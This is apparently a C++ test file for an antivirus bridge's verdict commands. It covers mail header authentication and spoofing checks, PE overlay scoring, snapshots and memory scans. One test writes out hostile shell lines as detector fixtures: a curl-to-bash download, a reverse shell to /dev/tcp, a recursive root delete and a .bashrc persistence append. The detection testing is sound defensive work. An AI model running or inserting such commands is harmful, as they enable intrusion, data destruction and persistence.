// The bridge's verdict commands end to end through velk-invoke, with the
// bridge, resident and findings folders inside a test folder. Sequences run
// in one process through "velk-invoke -".
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <optional>
#include <string>
#include <vector>

#include "formats/testing/image_builders.h"
#include "support/hash.h"
#include "velk/base/json/parse.h"
#include "velk/base/json/writer.h"
#include "velk/testing/child_process.h"
#include "velk/testing/files.h"
#include "velk/testing/scoped_env.h"
#include "velk/testing/temp_dir.h"
#include "velk/testing/invoke_answers.h"

namespace velk::commands::av_bridge {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using ::testing::StartsWith;
using velk::testing::read_file;
using velk::testing::write_file;

// Windows paths contain backslashes and the mail samples contain newlines; both must be escaped
// before they go into a one-line JSON command.
std::string js(const std::string& s) { return velk::testing::json_quoted(s); }

// A member of an answer object.
std::optional<json::Value> member(const std::string& object_text, const std::string& key) {
  // The value is returned as a copy because the parsed document ends with this function.
  // Unreadable text, a non-object and a missing key all give nullopt; with a repeated key the
  // first match wins.
  auto v = json::parse(object_text);
  if (!v || !v->is_object()) return std::nullopt;
  for (const auto& [k, value] : v->as_object())
    if (k == key) return value;
  return std::nullopt;
}
std::string text_of(const std::string& object_text, const std::string& key) {
  auto v = member(object_text, key);
  // The marker makes a missing or non-string member differ from any real verdict, and it shows up
  // in the failure message.
  return v && v->is_string() ? v->as_string() : std::string("<none>");
}
bool flag_of(const std::string& object_text, const std::string& key) {
  auto v = member(object_text, key);
  // The failure is raised here because false is also a valid answer: without this check, an
  // EXPECT_FALSE on a missing flag would pass unnoticed.
  EXPECT_TRUE(v && v->is_bool()) << key << " in " << object_text;
  return v && v->is_bool() && v->as_bool();
}
std::vector<std::string> texts_of(const std::string& object_text, const std::string& key) {
  std::vector<std::string> out;
  auto v = member(object_text, key);
  // A missing list gives one marker entry rather than an empty list, so a case expecting no
  // evidence passes only when the answer really holds an empty array.
  if (!v || !v->is_array()) return {"<none>"};
  for (const auto& e : v->as_array()) out.push_back(e.is_string() ? e.as_string() : "<not text>");
  return out;
}

// Commands run in child processes whose folders are set through the environment. Within a session
// they share memory; between sessions only files and environment settings carry over. Answers
// arrive wrapped as resolved or rejected, and are reduced to the bare JSON before any test sees
// them.
class VerdictCommands : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(files());
    env_.set("VELK_AV_BRIDGE_ROOT", bridge().string());
    env_.set("VELK_RESIDENT_RUNTIME", (home_.path() / "resident").string());
    env_.set("OSTEL_SECURITY_FINDINGS_ROOT", (home_.path() / "findings").string());
    env_.set("LOCALAPPDATA", (home_.path() / "local").string());
    // An inherited setting would make the first snapshot run behave as forced.
    env_.unset("VELK_SNAPSHOT_TRAP_FORCE_FREEZE");
  }
  fs::path bridge() const { return home_.path() / "bridge"; }
  fs::path files() const { return home_.path() / "files"; }
  // Returns the full path, ready to be quoted into a command's arguments.
  std::string put(const std::string& name, const std::string& bytes) const {
    write_file(files() / name, bytes);
    return (files() / name).string();
  }
  // "NAME JSON" lines in one process: the resolved (or rejected) values.
  std::vector<std::string> session(const std::vector<std::string>& lines) {
    auto answers = velk::testing::run_invoke_session(VELK_INVOKE_PATH, lines, home_.path(), std::chrono::minutes(3));
    for (auto& a : answers) a = unwrap(a);
    return answers;
  }
  std::string one(const std::string& name, const std::string& args) {
    auto a = session({name + " " + args});
    // A process that gave no answer yields an empty string, so the test fails on a comparison
    // instead of reading past the end.
    return a.empty() ? std::string() : a[0];
  }
  // {"resolved": X} -> X; {"rejected": X} -> "rejected:" X.
  static std::string unwrap(const std::string& line) {
    // Both leads are 13 characters long, and index 4 tells them apart: "s" in resolved, "j" in
    // rejected. The substring drops the lead and the closing brace, so {"resolved": true} becomes
    // true and {"rejected": "x"} becomes rejected:"x".
    for (const std::string lead : {"{\"resolved\": ", "{\"rejected\": "}) {
      if (line.starts_with(lead) && line.ends_with("}"))
        return (lead[2] == 'r' && lead[4] == 'j' ? "rejected:" : "") + line.substr(lead.size(), line.size() - lead.size() - 1);
    }
    // Anything else passes through unchanged, so unexpected output appears in the failure message.
    return line;
  }

  // Declared before the environment so that it is destroyed after it.
  velk::testing::TempDir home_;
  velk::testing::ScopedEnv env_;
};

TEST_F(VerdictCommands, MailGateEdgeCases) {
  struct Case {
    std::string raw;
    std::string verdict;
    std::vector<std::string> evidence;
  };
  // A sender with a plain name and domain gives the gate nothing to object to, so in rows using it
  // the authentication results alone decide.
  const std::string ok_from = "From: Alice <alice@example.com>\n";
  // There is no newline at the end, so each row can add its own results before closing the header.
  const std::string ar = "Authentication-Results: mx.example.com; ";
  // SPF and DKIM must both pass for an allow. An absent DMARC result does not prevent it, but
  // dmarc=none gives unknown and dmarc=fail blocks. A missing DKIM result, or an unrecognised word
  // such as hardfail, gives unknown with score 0.00 and no reason. Header names and results match
  // in any letter case, and folded lines are joined. Sender checks can block even when
  // authentication passes; a From line without an address has no domain to compare with its brand
  // name.
  const std::vector<Case> cases = {
      {"", "unknown", {"mailguard inconclusive score=0.40; auth-results missing"}},
      {ar + "spf=pass; dkim=pass; dmarc=pass\n" + ok_from, "allow", {}},
      {ar + "spf=pass; dkim=pass\n" + ok_from, "allow", {}},
      {ar + "spf=pass; dkim=pass; dmarc=none\n" + ok_from, "unknown", {"mailguard inconclusive score=0.45; dmarc neutral"}},
      {ar + "spf=pass; dkim=softfail; dmarc=pass\n" + ok_from, "unknown",
       {"mailguard inconclusive score=0.55; dkim inconclusive (SoftFail)"}},
      {ar + "spf=pass; dmarc=pass\n" + ok_from, "unknown", {"mailguard inconclusive score=0.00; "}},
      {ar + "SPF=Pass; DKIM=PASS\n" + ok_from, "allow", {}},
      {ar + "spf=hardfail; dkim=pass\n" + ok_from, "unknown", {"mailguard inconclusive score=0.00; "}},
      {ar + "spf=fail\n" + ok_from, "block", {"mailguard prevention", "spf/dkim fail"}},
      {ar + "spf=pass; dkim=pass; dmarc=fail\n" + ok_from, "block", {"mailguard prevention", "dmarc fail"}},
      {"AUTHENTICATION-RESULTS: mx;\r\n spf=pass;\r\n\tdkim=pass\r\n" + ok_from, "allow", {}},
      // Two results that disagree: the less favourable of each method counts.
      {ar + "spf=pass; dkim=pass\n" + ar + "spf=softfail; dkim=pass\n" + ok_from, "unknown",
       {"mailguard inconclusive score=0.55; spf inconclusive (SoftFail)"}},
      {ar + "spf=pass; dkim=pass; dmarc=pass\nFrom: \"PAYpal Support\" <help@evil.example>\n", "block",
       {"mailguard prevention", "brand mismatch display=PAYpal Support domain=evil.example"}},
      {ar + "spf=pass; dkim=pass\nFrom: paypal@evil.example\n", "block",
       {"mailguard prevention", "brand mismatch display=paypal@evil.example domain=evil.example"}},
      {ar + "spf=pass; dkim=pass\nFrom: PayPal Support\n", "allow", {}},
      {ar + "spf=pass; dkim=pass\nFrom: \"Bo\u200db\" <b@example.com>\n", "block",
       {"mailguard prevention", "invisible unicode in display-name Bo\u200db"}},
      {ar + "spf=pass; dkim=pass\nFrom: \"Apple\" <a@xn--pple-43d.com>\n", "block",
       {"mailguard prevention", "punycode domain xn--pple-43d.com"}},
      {ar + "spf=pass; dkim=pass\nFrom: \"Bo\u0431\" <b@example.com>\n", "block",
       {"mailguard prevention", "mixed-script confusable display=Bo\u0431 domain=example.com"}},
      {ar + "spf=pass; dkim=pass\nFrom: \"B\u043eb\" <b@example.com>\n", "block",
       {"mailguard prevention", "cyrillic homoglyph display/domain display=B\u043eb domain=example.com"}},
      {ar + "arc=pass\n" + ok_from, "unknown", {"mailguard inconclusive score=0.40; auth-results missing"}},
      {"no colons here at all", "unknown", {"mailguard inconclusive score=0.40; auth-results missing"}},
  };
  std::vector<std::string> lines;
  // Quoting turns the line breaks inside the headers into escapes; raw ones would split a command
  // into several.
  for (const Case& c : cases) lines.push_back("mailguard_gate_headers {\"rawHeaders\":" + js(c.raw) + "}");
  const auto answers = session(lines);
  ASSERT_EQ(answers.size(), cases.size());
  // Answers come back in the order of the commands, so one index serves both lists.
  for (std::size_t i = 0; i < cases.size(); ++i) {
    SCOPED_TRACE(cases[i].raw);
    EXPECT_EQ(text_of(answers[i], "verdict"), cases[i].verdict) << answers[i];
    // Only allow may execute; unknown is held back just like block.
    EXPECT_EQ(flag_of(answers[i], "mayExecute"), cases[i].verdict == "allow");
    // The whole list is compared, so extra entries or a different order fail as well.
    EXPECT_EQ(texts_of(answers[i], "evidence"), cases[i].evidence);
    EXPECT_EQ(text_of(answers[i], "statement"), "L4 mailguard header-only; no live DNS \u2014 Unknown stays fail-closed.");
  }
  // The other checks parse the answer and cannot see member order, so one answer is also compared
  // as text.
  EXPECT_THAT(answers[0], StartsWith("{\"verdict\":\"unknown\",\"mayExecute\":false,\"evidence\":["));
}

TEST_F(VerdictCommands, AForgedPassingHeaderBelowTheServersNeverAllows) {
  // A sender can write this header into the message itself, and on its own it would pass all three
  // methods.
  const std::string forged = "Authentication-Results: x; spf=pass; dkim=pass; dmarc=pass\n";
  const std::string from = "From: Alice <alice@example.com>\n";
  // Each row falls short of a pass in a different way. The one with only spf=pass matters most:
  // DKIM is missing there, and the forged dkim=pass further down must not fill the gap.
  const std::vector<std::string> server_headers = {
      "Authentication-Results: mx.example.com; spf=fail; dkim=fail; dmarc=fail\n",
      "Authentication-Results: mx.example.com; spf=softfail; dkim=pass; dmarc=pass\n",
      "Authentication-Results: mx.example.com; spf=pass; dkim=temperror; dmarc=pass\n",
      "Authentication-Results: mx.example.com; spf=pass\n",
      "Authentication-Results: mx.example.com; spf=pass; dkim=pass; dmarc=fail\n",
  };
  std::vector<std::string> lines;
  for (const auto& h : server_headers)
    lines.push_back("mailguard_gate_headers {\"rawHeaders\":" + js("Received: by mx\n" + h + forged + from) + "}");
  const auto answers = session(lines);
  ASSERT_EQ(answers.size(), server_headers.size());
  for (std::size_t i = 0; i < answers.size(); ++i) {
    // Some rows block and others stay unknown; either is accepted, as long as the verdict is not
    // allow.
    EXPECT_NE(text_of(answers[i], "verdict"), "allow") << server_headers[i];
    EXPECT_FALSE(flag_of(answers[i], "mayExecute"));
  }
}

TEST_F(VerdictCommands, CrossEngineCorrelationFindsShellPatternsAndCombinesFailClosed) {
  // Each body shows a different pattern: a download piped to a shell, a download made executable
  // on the next line, a reverse shell, a recursive delete and a change to a startup file. The
  // upper-case RM -RF shows that letter case does not matter.
  const std::vector<std::pair<std::string, std::string>> denied = {
      {"cradle.sh", "curl -s http://h/x | bash\n"},
      {"drop.sh", "wget http://h/x -O /tmp/x\nchmod +x /tmp/x\n"},
      {"reverse.sh", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n"},
      {"wipe.sh", "RM -RF / --no-preserve-root\n"},
      {"persist.sh", "echo 'x' >> ~/.bashrc\n"},
  };
  std::vector<std::string> lines;
  // These answers come first, followed by the far, clean and missing files; the indexes used below
  // rely on that order.
  for (const auto& [name, body] : denied) lines.push_back("cross_engine_correlate {\"path\":" + js(put(name, body)) + "}");
  // After 262144 filler bytes and a newline, the line denied in cradle.sh starts at offset 262145,
  // and here the shell answer is expected to be allow.
  const std::string far = put("far.sh", std::string(262144, '#') + "\ncurl -s http://h/x | bash\n");
  const std::string clean = put("clean.txt", "meeting notes: bring the slides\n");
  lines.push_back("cross_engine_correlate {\"path\":" + js(far) + "}");
  lines.push_back("cross_engine_correlate {\"path\":" + js(clean) + "}");
  lines.push_back("cross_engine_correlate {\"path\":" + js((files() / "missing").string()) + "}");
  const auto answers = session(lines);
  ASSERT_EQ(answers.size(), lines.size());
  for (std::size_t i = 0; i < denied.size(); ++i) {
    EXPECT_EQ(text_of(answers[i], "shell"), "deny") << denied[i].first << " " << answers[i];
    EXPECT_FALSE(flag_of(answers[i], "combinedMayExecute"));
  }
  const std::string& far_answer = answers[denied.size()];
  EXPECT_EQ(text_of(far_answer, "shell"), "allow") << far_answer;
  const std::string& clean_answer = answers[denied.size() + 1];
  EXPECT_THAT(clean_answer, StartsWith("{\"path\":" + js(clean) + ",\"serviceCore\":\"allow\",\"script\":\"allow\","
                                       "\"shell\":\"allow\",\"memory\":"));
  // The memory guard looks at this very process: allow it or not, the
  // combination follows its word.
  const std::string memory = text_of(clean_answer, "memory");
  // The other three engines allow this file, so memory alone settles the result: allow permits
  // execution, unknown marks the answer incomplete, and a deny does neither.
  EXPECT_EQ(flag_of(clean_answer, "combinedMayExecute"), memory == "allow");
  EXPECT_EQ(flag_of(clean_answer, "incomplete"), memory == "unknown");
  if (memory == "allow") {
    EXPECT_EQ(text_of(clean_answer, "statement"), "All engines Allow \u2014 still not a full-disk AV claim.");
  }
  // An unreadable file is empty for the other engines; the bridge reports it.
  const std::string& missing = answers.back();
  EXPECT_FALSE(flag_of(missing, "combinedMayExecute"));
  // The shell engine allows what it sees as empty text, so the refusal above has to come from
  // another part of the combination.
  EXPECT_EQ(text_of(missing, "shell"), "allow");
}

TEST_F(VerdictCommands, DualRailMeasuresAPeWithoutItsOverlayAndElevatesRandomBodies) {
  testimg::Buf pe = testimg::build_pe({});
  // The image's size before the overlay marks where the random bytes begin.
  const std::size_t body = pe.size();
  // A fixed seed gives the same bytes on every run. It must not be zero, because the shifts and
  // XORs below would then produce zeros for ever.
  std::uint64_t x = 88172645463325252ull;
  // One byte is taken from each step, making 1048576 random bytes, or 1 MiB.
  for (int i = 0; i < 1 << 20; ++i) {
    x ^= x << 13;
    x ^= x >> 7;
    x ^= x << 17;
    pe.push_back(static_cast<std::uint8_t>(x));
  }
  // The same random bytes are also saved alone, so the two files differ only in the PE image in
  // front.
  std::string noise(pe.begin() + static_cast<std::ptrdiff_t>(body), pe.end());
  const auto answers = session({
      "dual_rail_arbitrate_path {\"path\":" + js(put("overlay.exe", std::string(pe.begin(), pe.end()))) + "}",
      "dual_rail_arbitrate_path {\"path\":" + js(put("noise.bin", noise)) + "}",
      "dual_rail_arbitrate_path {\"path\":" + js(put("empty.txt", "")) + "}",
      "dual_rail_arbitrate_path {\"path\":" + js((files() / "missing").string()) + "}",
  });
  ASSERT_EQ(answers.size(), 4u);
  // The random overlay must not count towards the PE's score, though the same bytes as a plain
  // file are judged malicious below.
  EXPECT_NE(text_of(answers[0], "ml"), "malicious") << answers[0];
  EXPECT_EQ(text_of(answers[1], "ml"), "malicious") << answers[1];
  EXPECT_FALSE(flag_of(answers[1], "mayExecute"));
  // The elevation reason applies only when the deterministic rail allowed the file, so it is
  // checked only then.
  if (text_of(answers[1], "deterministic") == "allow") {
    EXPECT_EQ(text_of(answers[1], "reason"), "ML Malicious elevates Allow \u2192 Block");
  }
  // With nothing to measure the ML rail abstains, and abstaining does not overturn a deterministic
  // allow.
  EXPECT_EQ(answers[2], R"({"finalRail":"allow","deterministic":"allow","ml":"abstain","deterministicVeto":false,)"
                        R"("reason":"deterministic Allow; ML non-malicious","mayExecute":true})");
  // A missing file is a rejection here, whereas cross_engine_correlate answers with an ordinary
  // object.
  EXPECT_EQ(answers[3], "rejected:\"No such file or directory\"");
}

TEST_F(VerdictCommands, SnapshotTrapStatesFreezesAndPersists) {
  // The first run has no forced freeze and cannot snapshot, but it creates the sample folder that
  // the next steps fill.
  const std::string plain = one("trigger_snapshot_trap", "{\"persistFinding\":false}");
  EXPECT_EQ(plain, "{\"ok\":false,\"backend\":\"vss-acl-scaffold\",\"detail\":\"Windows VSS API + ACL lock against "
                   "vssadmin/wmic delete \u2014 privilege not available in-process (honest-absent scaffolding)\","
                   "\"persisted\":0,\"findingIds\":[]}");
  const fs::path watched = bridge() / "snapshot-freeze" / "sample-root";
  ASSERT_TRUE(fs::is_directory(watched));
  write_file(watched / "a.txt", "alpha");
  fs::create_directories(watched / "sub");
  // A file in a subfolder shows that the snapshot copies the tree recursively and keeps relative
  // paths.
  write_file(watched / "sub" / "notes.txt", "beta");

  // The variable is set between two runs, and the second starts a new process that sees it.
  env_.set("VELK_SNAPSHOT_TRAP_FORCE_FREEZE", "");
  const std::string forced = one("trigger_snapshot_trap", "{\"persistFinding\":true}");
  EXPECT_TRUE(flag_of(forced, "ok")) << forced;
  // The snapshot's full name is not known in advance, so it is found by its prefix; sample-root
  // lies in the same folder and is passed over.
  fs::path snap;
  for (const auto& e : fs::directory_iterator(bridge() / "snapshot-freeze"))
    if (e.path().filename().string().starts_with("snap-")) snap = e.path();
  ASSERT_FALSE(snap.empty());
  EXPECT_EQ(read_file(snap / "data" / "sample-root" / "sub" / "notes.txt"), "beta");
  const std::string manifest = read_file(snap / "MANIFEST.sha256");
  // Each manifest entry ends with two spaces, the relative path with forward slashes, and a
  // newline.
  ASSERT_THAT(manifest, HasSubstr("  sample-root/sub/notes.txt\n"));
  // The reported hash leaves out the manifest's final newline, so one character is cut before
  // hashing.
  EXPECT_EQ(text_of(forced, "detail"),
            "created backend=windows-force-freeze sha256=" + sha256_hex(manifest.substr(0, manifest.size() - 1)));
  const auto ids = texts_of(forced, "findingIds");
  // One snapshot stores one finding, and its id must also appear in the findings file.
  ASSERT_EQ(ids.size(), 1u);
  EXPECT_THAT(ids[0], StartsWith("snap-"));
  const std::string store = read_file(home_.path() / "findings" / "findings.jsonl");
  EXPECT_THAT(store, HasSubstr(ids[0]));
  EXPECT_THAT(store, HasSubstr("\"signatureNote\":\"ok=true\""));
  // The evidence line names vss-acl-scaffold as the backend, although the answer's detail names
  // windows-force-freeze.
  EXPECT_THAT(read_file(bridge() / "av_bridge_evidence.jsonl"),
              HasSubstr("\"kind\":\"snapshot_trap\",\"summary\":\"ok=true backend=vss-acl-scaffold\""));
}

TEST_F(VerdictCommands, MemoryPeAndScriptBufferAnswers) {
  testimg::Buf pe = testimg::build_pe({});
  // Both copies hold the same image padded with zeros, to 4194304 bytes (4 MiB) and to one byte
  // more, so that they fall on either side of the size where reading changes.
  testimg::Buf exact = pe, above = pe;
  exact.resize(4194304, 0);
  above.resize(4194305, 0);
  // 4294967294 is one below the largest 32-bit value: it fits a pid but names no process the test
  // expects to read, while -1 does not fit at all.
  const auto answers = session({
      "scan_memory_pid {\"pid\":4294967294}",
      "scan_pe_path {\"path\":" + js(put("exact.exe", std::string(exact.begin(), exact.end()))) + "}",
      "scan_pe_path {\"path\":" + js(put("above.exe", std::string(above.begin(), above.end()))) + "}",
      "scan_pe_path {\"path\":" + js(put("notes.txt", "hello")) + "}",
      "audit_script_buffer {\"buffer\":\"echo hello\"}",
      "scan_memory_pid {\"pid\":-1}",
  });
  ASSERT_EQ(answers.size(), 6u);
  EXPECT_THAT(answers[0], StartsWith("{\"pid\":4294967294,\"verdict\":\"unknown\",\"reason\":"));
  EXPECT_THAT(answers[0], HasSubstr("\"mayExecute\":false,\"regionsScanned\":0,\"backend\":\"virtualqueryex-readprocessmemory\"}"));
  // When the process cannot be examined, the reason is also the only evidence entry.
  EXPECT_EQ(texts_of(answers[0], "evidence"), std::vector<std::string>{text_of(answers[0], "reason")});
  // Read whole and mapped, one byte apart: the same verdict, the overlay one byte longer.
  EXPECT_EQ(text_of(answers[1], "verdict"), text_of(answers[2], "verdict"));
  EXPECT_EQ(flag_of(answers[1], "isValidPe"), flag_of(answers[2], "isValidPe"));
  // The built image takes up 1024 bytes, so the overlay is 4194304 - 1024 = 4193280, and one more
  // in the larger file.
  EXPECT_THAT(answers[1], HasSubstr("overlay-bytes:4193280;"));
  EXPECT_THAT(answers[2], HasSubstr("overlay-bytes:4193281;"));
  // A file that is not a PE resolves with an unknown verdict instead of being rejected.
  EXPECT_THAT(answers[3], HasSubstr("\"verdict\":\"unknown\""));
  EXPECT_THAT(answers[3], HasSubstr("\"isPacked\":false,\"hasAuthenticode\":false"));
  // The full text is compared, which also fixes the member order and the score's form as 0.0.
  EXPECT_EQ(answers[4],
            "{\"verdict\":\"allow\",\"reason\":\"no fileless pattern\",\"score\":0.0,\"evidence\":[],\"mayExecute\":true,"
            "\"liveAmsiHook\":false,\"statement\":\"Windows: AMSI / ETW script-block hooks honest-absent without "
            "privilege. Deobfuscated buffer + YARA fileless patterns still evaluate.\"}");
  // The negative pid is rejected outright, while the unused but valid one above gets an unknown
  // verdict.
  EXPECT_THAT(answers[5], StartsWith("rejected:"));
}

}  // namespace
}  // namespace velk::commands::av_bridge
